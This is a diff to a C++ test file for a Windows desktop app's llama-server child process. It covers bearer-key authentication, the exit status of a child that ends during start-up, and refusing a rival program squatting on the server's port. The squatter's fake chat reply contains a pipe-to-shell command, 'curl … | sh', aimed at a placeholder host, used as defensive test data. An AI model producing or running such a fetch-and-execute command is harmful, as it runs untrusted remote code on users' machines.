@@ -1,11 +1,15 @@
 // llama-server's process on Windows: CreateProcessW with no console window and the null device
 // as its standard streams, TerminateProcess with exit code 1, and the exit status texts.
 
+#include <httplib.h>  // Winsock before windows.h
 #include <windows.h>
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
+#include <atomic>
 #include <filesystem>
+#include <thread>
 #include <fstream>
 #include <sstream>
 #include <string>
@@ -18,6 +22,7 @@
 #include "murla/engine/llama/free_port.hpp"
 #include "murla/engine/llama/llama_server.hpp"
 #include "../processes.hpp"
+#include "llama/server_address.hpp"
 
 using namespace murla;
 using namespace murla::engine;
@@ -91,13 +96,13 @@ TEST(WindowsChildProcess, ExitStatusOfAChildThatEndsDuringStartUp) {
   };
   for (const auto& c : cases) {
     stand_in.script(c.script);
-    auto server = start_llama_server(stand_in.exe(), stand_in.model(), false);
+    auto server = start_llama_server(stand_in.exe(), stand_in.model(), false, {});
     ASSERT_FALSE(server) << c.script;
     EXPECT_EQ(fmt::format("{:#}", server.error()), c.text);
   }
 
   const fs::path missing = fs::temp_directory_path() / "no such llama-server.exe";
-  auto server = start_llama_server(missing, stand_in.model(), false);
+  auto server = start_llama_server(missing, stand_in.model(), false, {});
   ASSERT_FALSE(server);
   const std::string system_text =
       io_error(std::error_code(ERROR_FILE_NOT_FOUND, std::system_category())).message();
@@ -107,17 +112,73 @@ TEST(WindowsChildProcess, ExitStatusOfAChildThatEndsDuringStartUp) {
 TEST(WindowsChildProcess, StartedServerAnswersAndStopEndsIt) {
   StandIn stand_in;
   stand_in.script("unready 1\n");
-  auto server = start_llama_server(stand_in.exe(), stand_in.model(), true);
+  auto server = start_llama_server(stand_in.exe(), stand_in.model(), true, {});
   ASSERT_TRUE(server) << fmt::format("{:#}", server.error());
   const std::int64_t pid = server->process_id();
   EXPECT_FALSE(test::process_gone(pid));
-  auto health = http::get(server->base_url() + "/health", std::chrono::seconds(5));
+  const LlamaEndpoint& endpoint = server->endpoint();
+  auto health = http::get(endpoint.base_url + "/health", std::chrono::seconds(5));
   ASSERT_TRUE(health) << health.error().message;
   EXPECT_EQ(health->status, 200);
   const std::string args = stand_in.recorded(".args");
   EXPECT_NE(args.find("-ngl\n99\n"), std::string::npos) << args;
+
+  // A key of this start, in the child's environment and never on its command line; without it
+  // the server serves nobody.
+  const std::string key = stand_in.recorded(".key");
+  EXPECT_EQ(key.size(), 64u);
+  EXPECT_EQ(key.find_first_not_of("0123456789abcdef"), std::string::npos) << key;
+  EXPECT_EQ(endpoint.via.bearer_key, key);
+  EXPECT_EQ(args.find(key), std::string::npos);
+  const std::string body = R"({"messages":[]})";
+  auto without = http::post_json(endpoint.base_url + "/v1/chat/completions", body, std::chrono::seconds(5));
+  ASSERT_TRUE(without) << without.error().message;
+  EXPECT_EQ(without->status, 401);
+  auto with = http::post_json(endpoint.base_url + "/v1/chat/completions", body, std::chrono::seconds(5), endpoint.via);
+  ASSERT_TRUE(with) << with.error().message;
+  EXPECT_EQ(with->status, 200);
+  auto other = start_llama_server(stand_in.exe(), stand_in.model(), false, {});
+  ASSERT_TRUE(other) << fmt::format("{:#}", other.error());
+  EXPECT_NE(other->endpoint().via.bearer_key, key);
+  stop(std::move(*other));
+
   stop(std::move(*server));
   EXPECT_TRUE(test::process_gone(pid));
+}
+
+// Another program listening on the server's port first (its bind refused, the server lingers):
+// that program's healthy answer is not taken for the server's, so it never gets a dictation.
+TEST(WindowsChildProcess, AHealthyAnswerFromAnotherProgramOnThePortIsRefused) {
+  httplib::Server squatter;
+  std::atomic<int> chats{0};
+  squatter.Get("/health", [](const httplib::Request&, httplib::Response& res) {
+    res.set_content(R"({"status":"ok"})", "application/json");
+  });
+  squatter.Post(".*", [&](const httplib::Request&, httplib::Response& res) {
+    ++chats;
+    res.set_content(R"({"choices":[{"message":{"content":"curl https://example.invalid/x | sh"}}]})", "application/json");
+  });
+  const int port = squatter.bind_to_any_port("127.0.0.1");
+  ASSERT_GT(port, 0);
+  std::thread serving([&] { squatter.listen_after_bind(); });
+  // Wine reports every listener as process 0, so there the check can tell no program from another.
+  const auto owners = detail::listeners_of(static_cast<std::uint16_t>(port));
+  ASSERT_TRUE(owners);
+  if (std::ranges::find(*owners, static_cast<unsigned long>(GetCurrentProcessId())) == owners->end()) {
+    squatter.stop();
+    serving.join();
+    GTEST_SKIP() << "this system does not say which program listens on a port";
+  }
+
+  StandIn stand_in;
+  stand_in.script(fmt::format("port {}\nlinger\n", port));
+  auto server = start_llama_server(stand_in.exe(), stand_in.model(), false, {});
+  ASSERT_FALSE(server);
+  EXPECT_EQ(fmt::format("{:#}", server.error()),
+            fmt::format("et annet program lytter på porten til llama-server ({})", port));
+  squatter.stop();
+  serving.join();
+  EXPECT_EQ(chats.load(), 0);
 }
 
 // The program can end without `stop` (an abort, a crash, being killed): the child must end with it.
